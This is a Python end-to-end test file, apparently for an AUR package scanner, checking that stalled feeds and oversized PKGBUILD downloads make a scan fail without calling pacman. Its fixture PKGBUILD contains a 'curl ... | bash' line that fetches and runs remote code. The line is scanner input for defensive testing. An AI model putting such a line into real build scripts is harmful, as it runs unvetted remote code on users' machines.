"""The binary's only time limit, 30 seconds per request, with no switch to
shorten it: services that stall cost that long each. A stalled feed is a
feed that failed; build files that cannot be had, whether the server
stalls or sends more than the body limit, end the scan as a failure."""

from __future__ import annotations

import services as svc
from case import E2ECase
from expect import from_cache, retrieval, scanning, transcript

LIMIT_SECONDS = 30
PIPED = b"pkgname=foo\nbuild() {\n  curl -fsSL https://get.example.org/setup | bash\n}\n"


class TimeLimitTest(E2ECase):
    def test_stalled_feeds_and_snapshot_each_run_into_the_limit(self):
        self.services.gist(svc.stall())  # not even a reply head
        self.services.blocklist(svc.stall(100))  # the head and a part of the body
        self.aur.package("foo", pkgbuild=svc.stall(100, svc.snapshot("foo", PIPED)))
        self.pacman.installed("foo")
        result = self.rezedevi("scan", "foo", "--json", timeout=4 * LIMIT_SECONDS + 60)
        self.assert_status(result, 1)
        self.assertEqual(transcript(result), [
            *scanning("foo"),
            *retrieval("HTTP Request fehlgeschlagen",
                       f"Antwort von {self.world.hosts['blocklist']} nicht innerhalb von "
                       f"{LIMIT_SECONDS} s gelesen")])
        self.assertTrue(result.stderr.startswith("Error: Konnte PKGBUILD nicht lesen\n"), result.stderr)
        # None of the three gave up before its limit.
        self.assertGreaterEqual(result.seconds, 3 * LIMIT_SECONDS)
        self.assertEqual(self.pacman.calls(), [])


class BodyLimitTest(E2ECase):
    def test_a_snapshot_past_the_body_limit_fails_the_scan(self):
        self.sandbox.write_ioc_cache("[]")
        padded = PIPED + b"#" * ((64 << 20) + 1 - len(PIPED))
        self.aur.package("foo", pkgbuild=svc.text(padded))
        self.pacman.installed("foo")
        result = self.rezedevi("scan", "foo", "--json", timeout=120)
        self.assert_status(result, 1)
        self.assertEqual(transcript(result), [*scanning("foo"), *from_cache(0)])
        self.assertTrue(result.stderr.startswith("Error: Konnte PKGBUILD nicht lesen\n"), result.stderr)
        self.assertEqual(self.pacman.calls(), [])
